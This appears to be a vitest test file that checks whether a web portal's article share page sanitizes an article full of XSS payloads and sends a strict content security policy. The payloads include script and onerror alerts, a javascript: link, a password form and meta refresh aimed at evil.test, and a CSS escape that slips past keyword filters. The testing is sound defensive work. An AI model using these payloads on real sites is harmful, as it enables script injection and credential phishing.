/*
 * Puts an article full of active markup into the portal's database and checks the public share
 * page made from it. The body has to lose what could run or navigate but keep its harmless parts,
 * the title has to appear as plain text, and the response has to carry a strict content policy.
 * The row is inserted directly into the database file before the tests, so no upload or form rule
 * touches it first.
 */
import { mkdtempSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { openDatabase } from '../src/db/open'
import { startTestPortal, type TestPortal } from './helpers'

const HOSTILE_ID = 9001
/**
 * Harmless parts are mixed in, so removing everything would fail as well. In the style, `\75` is
 * the CSS escape for the letter u, so `\75rl(` reads as `url(` to a browser though a search for
 * that word misses it.
 */
const HOSTILE_BODY =
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">' +
  '<base href="https://evil.test/">' +
  '<p style="color:red;background:\\75rl(https://evil.test/bg.png)">正文</p>' +
  '<img src="upload/a.png" onerror="alert(1)" id="share">' +
  '<form action="https://evil.test/"><input name="password"></form>' +
  '<script>alert(1)</script><iframe src="https://evil.test/"></iframe>' +
  '<a href="javascript:alert(1)">x</a><link rel="stylesheet" href="https://evil.test/s.css">'

let dataDir: string
let portal: TestPortal
beforeAll(async () => {
  dataDir = mkdtempSync(join(tmpdir(), 'portal-share-'))
  portal = await startTestPortal({ memory: false, dataDir })
  // This is a second connection to the file that the running portal uses, which is why that portal
  // is not started in memory.
  const db = openDatabase(false, dataDir)
  db.prepare('INSERT INTO posts (id, post_title, post_content, published_time) VALUES (?, ?, ?, ?)').run(
    HOSTILE_ID,
    '<img src=x onerror=alert(1)>标题',
    HOSTILE_BODY,
    1_750_000_000,
  )
  db.close()
})
afterAll(async () => {
  await portal.close()
  rmSync(dataDir, { recursive: true, force: true })
})

describe('the share page of a hostile article', () => {
  it('shows the body sanitized as the app does, with its pictures at the portal', async () => {
    const page = await fetch(`${portal.url}portal/article/index/id/${HOSTILE_ID}.html`)
    expect(page.status).toBe(200)
    const html = await page.text()
    // The check is limited to the article, as the page around it may have tags of its own, such as
    // `<meta>`.
    const body = html.slice(html.indexOf('<article>'), html.indexOf('</article>'))
    expect(body).not.toMatch(/<meta|<base|<form|<input|<script|<iframe|<link|onerror|javascript:|evil\.test/i)
    expect(body).toContain('<p style="color:red">正文</p>')
    // The relative address becomes absolute, and the id gets a prefix so that it cannot clash with
    // names used by the page.
    expect(body).toContain(`<img src="${portal.url}upload/a.png" id="user-content-share">`)
    expect(html).toContain('<h1>&#60;img src=x onerror=alert(1)&#62;标题</h1>')
  })

  it('sends a policy that forbids scripts, a base, forms, frames and navigating the window', async () => {
    const policy = (await fetch(`${portal.url}portal/article/index/id/${HOSTILE_ID}.html`)).headers.get('content-security-policy') ?? ''
    // Turns the header into a map from directive to value: `base-uri 'none'; sandbox allow-popups`
    // gives `base-uri` with `'none'` and `sandbox` with `allow-popups`.
    const directives = Object.fromEntries(policy.split(';').map((part) => {
      const [name = '', ...values] = part.trim().split(/\s+/)
      return [name, values.join(' ')]
    }))
    expect(directives).toMatchObject({
      'default-src': "'none'",
      'base-uri': "'none'",
      'form-action': "'none'",
      'frame-ancestors': "'none'",
      sandbox: 'allow-popups allow-popups-to-escape-sandbox',
    })
    // Without a directive of its own, script loading falls back to `default-src`, which is
    // `'none'`; an added `script-src` would replace that.
    expect(directives['script-src']).toBeUndefined()
  })
})
